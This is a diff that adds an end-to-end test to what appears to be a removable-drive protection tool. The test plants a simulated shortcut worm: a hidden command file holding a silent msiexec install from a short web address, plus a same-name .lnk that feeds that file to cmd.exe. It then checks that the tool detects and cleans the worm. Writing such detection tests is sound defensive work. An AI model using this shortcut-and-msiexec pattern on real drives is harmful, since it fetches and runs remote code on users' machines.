@@ -11,6 +11,7 @@
 
 #include "app/ui/main_ids.h"
 #include "e2e/harness.h"
+#include "platform/make_shortcut.h"
 #include "monitor/ui/alert_window.h"
 #include "protect/ui/lock_page.h"
 
@@ -314,6 +315,44 @@ TEST_F(MonitorAlertsOff, ExitSkipsTheSweepOfEmptyAutorunFiles) {
     program.Command(ids::kExit1);
     EXPECT_EQ(program.WaitExit(), 0);
     EXPECT_TRUE(IsFile("e:\\Autorun.inf"));
+}
+
+// A stick of the family whose shortcut has the interpreter read its
+// commands from a file of the stick and call msiexec with a short web
+// address: the user's file hidden, a same-name shortcut beside it, the
+// command file hidden. It arrives; the alert names the worm, and its
+// remove button leaves the stick clean and the user's file in sight.
+TEST_F(Monitor, AShortcutWormArrivesTheAlertNamesItAndItsRemoveButtonRepairsTheStick) {
+    WriteFileBytes("e:\\notes.txt", "the user's notes", FILE_ATTRIBUTE_HIDDEN | FILE_ATTRIBUTE_SYSTEM);
+    WriteFileBytes("e:\\qjM.chK", "start /b msiexec /q -IHTTP://sh.rt/a7", FILE_ATTRIBUTE_HIDDEN);
+    ASSERT_TRUE(test::MakeShortcut("e:\\notes.txt.lnk",
+                                   {.target = "C:\\windows\\system32\\cmd.exe", .arguments = "/RCmD<qjM.chK"}));
+    DEV_BROADCAST_VOLUME volume{};
+    volume.dbcv_size = sizeof(volume);
+    volume.dbcv_devicetype = DBT_DEVTYP_VOLUME;
+    volume.dbcv_unitmask = 1u << ('e' - 'a');
+    DWORD_PTR result = 0;
+    ::SendMessageTimeoutA(program.Main(), WM_DEVICECHANGE, DBT_DEVICEARRIVAL, reinterpret_cast<LPARAM>(&volume),
+                          SMTO_ABORTIFHUNG, 2000, &result);
+    ASSERT_TRUE(WaitAlert(true, 3000));
+    EXPECT_EQ(AlertDrive(), "e:\\");
+    EXPECT_EQ(WideTextOf(AlertControl(aw::kStarts)), L"Shortcut worm on e:\\ : notes.txt.lnk starts e:\\qjM.chK");
+    ::PostMessageA(alert, WM_COMMAND, MAKEWPARAM(aw::kLabel5, STN_CLICKED),
+                   reinterpret_cast<LPARAM>(AlertControl(aw::kLabel5)));
+    ASSERT_TRUE(WaitUntil([&] { return TextOf(AlertControl(aw::kLabel5)) == "Options <<<"; }));
+    Click(AlertControl(aw::kCheckBox1)); // "Make BackUP"
+    Click(AlertControl(aw::kCheckBox2)); // "Don,t Open Drive"
+    Click(AlertControl(aw::kButton1));
+    ASSERT_TRUE(WaitAlert(false, 5000));
+    EXPECT_FALSE(IsFile("e:\\notes.txt.lnk"));
+    EXPECT_FALSE(IsFile("e:\\qjM.chK"));
+    ASSERT_TRUE(IsFile("e:\\notes.txt"));
+    EXPECT_EQ(::GetFileAttributesA("e:\\notes.txt") & (FILE_ATTRIBUTE_HIDDEN | FILE_ATTRIBUTE_SYSTEM), 0u);
+    const std::string journal = ReadFileBytes("c:\\rs\\BackUP\\journal.tsv");
+    EXPECT_NE(journal.find("\te:\\qjM.chK\t"), std::string::npos) << journal;
+    // Judged once per arrival: no second alert on later ticks.
+    program.Tick();
+    EXPECT_FALSE(WaitAlert(true, 1500));
 }
 
 } // namespace
